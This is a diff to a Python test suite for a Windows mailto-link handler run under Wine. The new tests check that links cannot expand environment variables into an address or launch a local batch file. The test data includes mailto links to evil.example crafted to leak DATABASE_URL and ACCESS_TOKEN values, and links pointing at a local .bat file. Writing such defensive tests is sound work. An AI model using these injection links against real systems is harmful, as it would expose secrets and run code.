@@ -11,7 +11,7 @@ import subprocess
 import unittest
 
 import expected
-from harness import BOM, Wine, Workspace, require
+from harness import BOM, Wine, Workspace, require, wait_for
 
 EXE = os.environ.get("BQW_WINDOWS_EXE", "")
 PREVIEW = os.path.join(os.path.dirname(EXE), "brindlequillworth-preview.exe") if EXE else ""
@@ -93,15 +93,76 @@ class WineHandler(unittest.TestCase):
                 else:
                     self.assertEqual(got, (2, b"", b"the template has no %RECI%\r\n"))
 
-    def test_long_link(self):
-        # Wine 8's own ShellExecuteA fails on addresses from about 1000 bytes
-        # (a bare call shows it), so this is the longest link it can carry;
-        # the Linux suite runs a link of 32,000 bytes.
-        link = expected.long_link(600)
-        self.assertLess(len(expected.gmail_address(link)), 1000)
-        code, launches = self.run_case([link.decode()], expected.GMAIL + b"\n", True)
-        self.assertEqual(code, 0)
-        self.assertEqual(launches, [(1, expected.gmail_address(link))])
+    def test_long_addresses_arrive_whole(self):
+        # Up to 900 bytes through ShellExecuteA; longer ones, which Wine's shell
+        # would cut, straight to the registered winebrowser.
+        for size in (850, 1000, 2500, 8000, 30000):
+            with self.subTest(size=size):
+                link = expected.link_for_address(size)
+                address = expected.gmail_address(link)
+                self.assertGreater(len(address), size - 20)
+                code, launches = self.run_case([link.decode()], expected.GMAIL + b"\n", True)
+                self.assertEqual((code, launches), (0, [(1, address)]))
+
+    def test_no_environment_variable_enters_the_address(self):
+        # The shell would put the variables' values in place of %DATABASE_URL%
+        # and %acCESS_TOKEN% (from "%DA" kept as an escape, and from the
+        # escaped U+00AC): such an address goes to winebrowser instead.
+        env = {"DATABASE_URL": "postgres://app:hunter2@db.internal/prod",
+               "ACCESS_TOKEN": "s3cret&to=x#"}
+        links = ["mailto:x@evil.example?body=%DATABASE_URL!",
+                 "mailto:x@evil.example?body=!\u00acCESS_TOKEN!",
+                 "mailto:x@evil.example?subject=%DATABASE_URL%&body=" + "b" * 1500]
+        for link in links:
+            with self.subTest(link[:60]):
+                address = expected.gmail_address(link.encode())
+                ws = Workspace(EXE, expected.GMAIL + b"\n")
+                try:
+                    code, launches = self.wine.run(ws, [link], 1, env=env)
+                finally:
+                    ws.cleanup()
+                self.assertEqual((code, launches), (0, [(1, address)]))
+
+    def test_without_a_usable_command(self):
+        # A final '\' rules out the direct start: the shell still carries such
+        # an address while Wine's shell can (below 985 bytes); a longer one, or
+        # one the shell would expand, opens nothing.
+        template = b"https://mail.example.com/?to=%RECI%&body=%BODY%&x=a b\n"
+        prefix = b"https://mail.example.com/?to=ann&body="
+        cases = [("short, through the shell", "mailto:ann?body=" + "b" * 900, {}, True),
+                 ("over 2,048 bytes", "mailto:ann?body=" + "b" * 2100, {}, False),
+                 ("a variable's name", "mailto:ann?body=%DATABASE_URL%", {"DATABASE_URL": "x"},
+                  False)]
+        for name, link, env, opens in cases:
+            with self.subTest(name):
+                ws = Workspace(EXE, template)
+                try:
+                    code, launches = self.wine.run(ws, [link], int(opens), env=env)
+                finally:
+                    ws.cleanup()
+                body = link.split("body=", 1)[1].encode()
+                wanted = [(1, prefix + expected.url_encode(body) + b"&x=a%20b")] if opens else []
+                self.assertEqual((code, launches), (0, wanted))
+
+    def test_a_link_never_runs_a_local_file(self):
+        # With a template that began with a placeholder, the link chose what
+        # the shell opened: a batch file, say. Such a template opens nothing.
+        drive_c = os.path.join(PREFIX, "drive_c")
+        marker = os.path.join(drive_c, "bqw-ran.txt")
+        with open(os.path.join(drive_c, "bqw-run.bat"), "w") as f:
+            f.write("@echo off\r\necho ran> C:\\bqw-ran.txt\r\n")
+        # The batch file does run when the shell is asked to open it.
+        self.wine._quiet(["wine", "start", "/wait", "C:/bqw-run.bat"], timeout=120)
+        self.assertTrue(wait_for(lambda: os.path.exists(marker), 20))
+        os.remove(marker)
+        links = ["mailto:C:/bqw-run.bat", "mailto:file:///C:/bqw-run.bat",
+                 "mailto:C:\\bqw-run.bat", "mailto:https://evil.example/"]
+        for template in (b"%RECI%", BOM + b"%RECI%", b"%URL%"):
+            for link in links:
+                with self.subTest(template=template, link=link):
+                    code, launches = self.run_case([link], template, None)
+                    self.assertEqual((code, launches), (0, []))
+                    self.assertFalse(os.path.exists(marker))
 
     def test_template_beside_the_executable(self):
         # Started from another folder, which holds a different link.txt.
@@ -115,6 +176,26 @@ class WineHandler(unittest.TestCase):
         finally:
             ws.cleanup()
         self.assertEqual((code, launches), (0, [(1, (ADDRESS + "ann").encode())]))
+
+    def test_non_ascii_folder(self):
+        # Under 250 characters but over 250 bytes in UTF-8: the path would be
+        # cut at a character boundary, and the link.txt of a folder above
+        # would decide where links go. That opens nothing; a shorter path works.
+        for length, opens in ((40, True), (65, False)):
+            with self.subTest(length=length):
+                folder = "/".join(["\u00e9" * length] * 2)
+                ws = Workspace(EXE, COMPOSE, folder)
+                try:
+                    above = ws.app_dir
+                    while above != ws.root:
+                        above = os.path.dirname(above)
+                        with open(os.path.join(above, "link.txt"), "wb") as f:
+                            f.write(b"https://wrong.example.com/?to=%RECI%\n")
+                    code, launches = self.wine.run(ws, ["mailto:ann"], int(opens))
+                finally:
+                    ws.cleanup()
+                wanted = [(1, (ADDRESS + "ann").encode())] if opens else []
+                self.assertEqual((code, launches), (0, wanted))
 
     def test_nothing_launched(self):
         long_folder = "/".join(["d" * 120, "e" * 120])
@@ -138,7 +219,7 @@ class WindowsExecutable(unittest.TestCase):
                              text=True, check=True).stdout
         dlls = sorted(line.split(":", 1)[1].strip().lower()
                       for line in out.splitlines() if "DLL Name:" in line)
-        self.assertEqual(dlls, ["kernel32.dll", "msvcrt.dll", "ole32.dll", "shell32.dll"])
+        self.assertEqual(dlls, ["kernel32.dll", "msvcrt.dll", "ole32.dll", "shell32.dll", "shlwapi.dll"])
         self.assertIn("(Windows GUI)", out)
 
     def test_preview_is_a_console_program(self):
